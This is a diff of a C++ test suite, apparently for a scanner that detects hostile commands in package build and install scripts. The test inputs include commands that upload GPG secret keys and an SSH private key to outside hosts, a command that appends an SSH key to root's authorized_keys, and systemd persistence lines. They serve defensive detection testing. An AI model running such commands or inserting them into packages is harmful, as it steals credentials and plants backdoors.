@@ -187,6 +187,13 @@ TEST(TrustAttacks, SpellingsOfOneWhoHasReadTheReadmeAreDangerousToo) {
         {in_function("a user unit linked by hand", "package",
                      "  ln -s /tmp/.s.service ~/.config/systemd/user/default.target.wants/s.service"),
          "persistence-write", PersistenceMechanism},
+        {in_function("gpg hands out the secret keys to a webhook", "package",
+                     "  gpg --export-secret-keys -a | curl -s --data-binary @- https://hooks.slack.com/services/x"),
+         "secret-upload", CredentialExfiltration},
+        {in_function("an inline python reads a key and posts it", "package",
+                     "  python3 -c \"import requests,os;requests.post('https://x.example/u',"
+                     "data=open(os.path.expanduser('~/.ssh/id_rsa')).read())\""),
+         "secret-upload", CredentialExfiltration},
         {in_function("a stock unit started during the build", "build", "  systemctl start sshd"),
          "persistence-unit", PersistenceMechanism},
         {in_install("SSH access for someone else", "  echo 'ssh-ed25519 AAAA x' >> /root/.ssh/authorized_keys"),
